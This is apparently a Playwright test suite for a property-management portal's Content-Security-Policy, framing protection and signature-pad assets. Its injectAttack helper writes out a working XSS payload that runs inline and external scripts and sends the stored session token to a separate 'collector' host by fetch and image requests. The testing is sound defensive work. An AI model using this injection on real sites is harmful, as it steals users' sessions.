// The exported web page itself: the Content-Security-Policy it carries (every journey of the suite
// runs under it, and the fixtures fail a test on any refusal), the headers the static host adds,
// and the signature pad's WebAssembly, which the standard export writes among its assets.
import type { Browser, BrowserContextOptions, Page } from '@playwright/test';
import { startLoopbackServer } from '../src/test/loopbackServer';
import { ACCOUNTS, expect, signIn, test, type CspRefusals } from './fixtures';
import { WEB_ORIGIN } from './settings';

type Collector = Awaited<ReturnType<typeof startLoopbackServer>>;

/**
 * What a script injected into the page would try: run inline code, load code from elsewhere, and
 * carry the stored session away to another host (the collector, another loopback port).
 */
async function injectAttack(page: Page, collector: Collector) {
  const drop = collector.baseUrl.replace(/\/api$/, '');
  await page.evaluate((drop) => {
    const token = JSON.stringify(Object.entries(window.localStorage));
    const inline = document.createElement('script');
    inline.textContent = `window.__ranInline = true; fetch(${JSON.stringify(`${drop}/inline`)});`;
    document.head.append(inline);
    const external = document.createElement('script');
    external.src = `${drop}/external.js`;
    document.head.append(external);
    const holder = document.createElement('div');
    holder.innerHTML = `<img src="/missing.png" onerror="window.__ranHandler = true">`;
    document.body.append(holder);
    // The same page's code can still read the storage; what matters is that it goes nowhere.
    fetch(`${drop}/fetch?${encodeURIComponent(token)}`).catch(() => undefined);
    new Image().src = `${drop}/image?${encodeURIComponent(token)}`;
  }, drop);
}

async function signedInOwner(page: Page) {
  await page.goto('/');
  await signIn(page, ACCOUNTS.owner);
  await expect(page.getByText('Moje lokale', { exact: true }).first()).toBeVisible();
}

async function injectedRan(page: Page) {
  return page.evaluate(() => {
    const probe = window as unknown as { __ranInline?: boolean; __ranHandler?: boolean };
    return { inline: probe.__ranInline === true, handler: probe.__ranHandler === true };
  });
}

async function inContext<T>(browser: Browser, options: BrowserContextOptions, run: (page: Page) => Promise<T>) {
  const context = await browser.newContext(options);
  try {
    return await run(await context.newPage());
  } finally {
    await context.close();
  }
}

/** Waits until the refusals seen so far name every directive given; answers them all. */
async function refusalsNaming(cspRefusals: CspRefusals, directives: string[]) {
  const seen: string[] = [];
  await expect
    .poll(() => {
      seen.push(...cspRefusals.take());
      return directives.filter((directive) => !seen.some((line) => line.includes(directive)));
    })
    .toEqual([]);
  return seen;
}

test.describe('with a collector on another host', () => {
  let collector: Collector;
  test.beforeEach(async () => {
    collector = await startLoopbackServer({
      '/inline': { text: 'ok' },
      '/external.js': { text: 'window.__ranExternal = true;', contentType: 'text/javascript' },
      '/fetch': { text: 'ok' },
      '/image': { text: 'ok' },
    });
  });
  test.afterEach(async () => collector.close());

  test('a script injected into the signed-in page does not run and the session goes nowhere', async ({ page, cspRefusals }) => {
    const response = await page.request.get('/');
    // The static host adds only what a page cannot say itself: the refusals below are the page's own.
    expect(response.headers()['content-security-policy'] ?? '').not.toContain('script-src');
    await signedInOwner(page);

    await injectAttack(page, collector);
    const refusals = await refusalsNaming(cspRefusals, ['script-src', 'connect-src', 'img-src']);
    // Only the collector was refused, never the service the app talks to.
    const refusedHosts = refusals.flatMap((line) => [...line.matchAll(/(?:Connecting to|Loading the \w+) '([^']+)'/g)].map(([, url]) => new URL(url!).origin));
    expect([...new Set(refusedHosts)]).toEqual([new URL(collector.baseUrl).origin]);
    expect(await injectedRan(page)).toEqual({ inline: false, handler: false });
    expect(await page.evaluate(() => '__ranExternal' in window)).toBe(false);
    expect(collector.received.map((request) => request.path)).toEqual([]);
    // The app itself still talks to the service under the same policy.
    await page.getByRole('button', { name: /^Lokal 12\/4 / }).click();
    await expect(page.getByTestId('title-balance')).toBeVisible();
  });

  test('without the policy the same injection runs and reaches the collector', async ({ browser }) => {
    // The check above fails when the page loses its policy: the same steps, the policy bypassed.
    await inContext(browser, { bypassCSP: true }, async (page) => {
      await signedInOwner(page);
      await injectAttack(page, collector);
      await expect.poll(() => injectedRan(page)).toEqual({ inline: true, handler: true });
      await expect
        .poll(() => collector.received.map((request) => request.path.split('?')[0]).sort())
        .toEqual(['/external.js', '/fetch', '/image', '/inline']);
      const token = await page.evaluate(() => window.localStorage.getItem('tarn.auth_token'));
      expect(token).toBeTruthy();
      const stolen = collector.received.find((request) => request.path.startsWith('/fetch?'))!.path;
      expect(decodeURIComponent(stolen)).toContain(token!);
    });
  });

  test('a page of another host cannot frame the portal', async ({ page, cspRefusals }) => {
    collector.routes['/frame'] = {
      text: `<!doctype html><title>frame</title><iframe src="${WEB_ORIGIN}/"></iframe>`,
      contentType: 'text/html',
    };
    await page.goto(collector.baseUrl.replace(/\/api$/, '/frame'));
    await refusalsNaming(cspRefusals, ['frame-ancestors']);
    await expect(page.frameLocator('iframe').getByRole('button', { name: 'Zaloguj się' })).toHaveCount(0);
  });
});

test('a page load and a sign-in run under the policy without one refusal', async ({ page, cspRefusals }) => {
  // The sign-in's checks bring zod, which must know it may not compile code before it builds its
  // first schema: its probe for `new Function` is caught by zod, but refused and reported all the same.
  await signedInOwner(page);
  expect(cspRefusals.take()).toEqual([]);
});

test('the signature pad loads CanvasKit from the export’s own assets', async ({ page }) => {
  const wasm: { path: string; type: string; magic: string }[] = [];
  page.on('response', async (response) => {
    const url = new URL(response.url());
    if (!url.pathname.endsWith('.wasm')) return;
    const body = await response.body();
    wasm.push({ path: url.pathname, type: response.headers()['content-type'] ?? '', magic: body.subarray(0, 4).toString('hex') });
  });
  await page.goto('/');
  await signIn(page, 'administrator@zarzadca.example.pl');
  await expect(page).toHaveURL(/\/manager$/);
  await page.goto('/manager/meetings');
  await page.getByRole('button', { name: /^Zebranie roczne właścicieli 2025/ }).click();
  await page.getByRole('button', { name: /^Jan Kowalski.*, do podpisu$/ }).click();
  await expect(page.getByTestId('signature-pad')).toBeVisible();

  await expect.poll(() => wasm.length).toBe(1);
  expect(wasm[0]!.path).toMatch(/^\/assets\/.*canvaskit\.[0-9a-f]+\.wasm$/);
  expect(wasm[0]!.type).toBe('application/wasm');
  expect(wasm[0]!.magic).toBe('0061736d');
});
